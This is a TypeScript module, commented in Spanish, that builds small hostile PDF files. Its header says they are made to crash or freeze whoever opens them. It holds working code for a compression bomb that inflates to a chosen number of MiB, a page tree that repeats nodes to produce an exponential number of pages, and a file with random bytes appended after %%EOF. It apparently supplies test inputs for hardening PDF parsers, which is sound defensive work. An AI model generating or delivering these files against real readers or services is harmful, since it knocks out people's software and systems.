// PDF pequeños hechos para tumbar o congelar a quien los abra: una página que se infla al
// descomprimirse, un árbol de páginas que repite sus nodos, basura detrás del final.
import { randomBytes } from 'node:crypto';
import { deflateSync } from 'node:zlib';
import { flujo, pdfAMano } from './pdf';

/** Una página cuyo contenido se infla a `megas` MiB de la orden `trozo` repetida. */
export function pdfBomba(megas: number, trozo = '(a) Tj '): Uint8Array {
  const pieza = Buffer.from(trozo.repeat(Math.ceil(65536 / trozo.length)));
  const veces = Math.ceil((megas * 1024 * 1024) / pieza.length);
  const contenido = Buffer.concat([
    Buffer.from('BT /F1 10 Tf 20 20 Td '),
    Buffer.alloc(pieza.length * veces).fill(pieza),
    Buffer.from(' ET'),
  ]);
  return pdfAMano([
    '<< /Type /Catalog /Pages 2 0 R >>',
    '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
    '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 300 300] /Resources << /Font << /F1 5 0 R >> >> /Contents 4 0 R >>',
    flujo('', deflateSync(contenido, { level: 1 })),
    '<< /Type /Font /Subtype /Type1 /BaseFont /Helvetica >>',
  ]);
}

/**
 * Un árbol de páginas de `niveles` nodos en el que cada uno lista `veces` veces al siguiente,
 * sobre una sola página: `veces`^`niveles` hojas en un par de kilobytes.
 */
export function arbolRepetido(niveles: number, veces = 10): Uint8Array {
  const objetos = ['<< /Type /Catalog /Pages 2 0 R >>'];
  for (let k = 0; k < niveles; k++) {
    const padre = k === 0 ? '' : `/Parent ${k + 1} 0 R `;
    const hijos = Array(veces)
      .fill(`${k + 3} 0 R`)
      .join(' ');
    objetos.push(`<< /Type /Pages ${padre}/Kids [${hijos}] /Count ${veces ** (niveles - k)} >>`);
  }
  objetos.push(`<< /Type /Page /Parent ${niveles + 1} 0 R /MediaBox [0 0 200 200] >>`);
  return pdfAMano(objetos);
}

/** El PDF con `megas` MiB de bytes al azar detrás de su %%EOF (y, si se pide, otro %%EOF al final). */
export function conCola(datos: Uint8Array, megas: number, otroFinal = false): Uint8Array {
  return Buffer.concat([
    Buffer.from(datos),
    randomBytes(megas * 1024 * 1024),
    Buffer.from(otroFinal ? '\n%%EOF\n' : ''),
  ]);
}
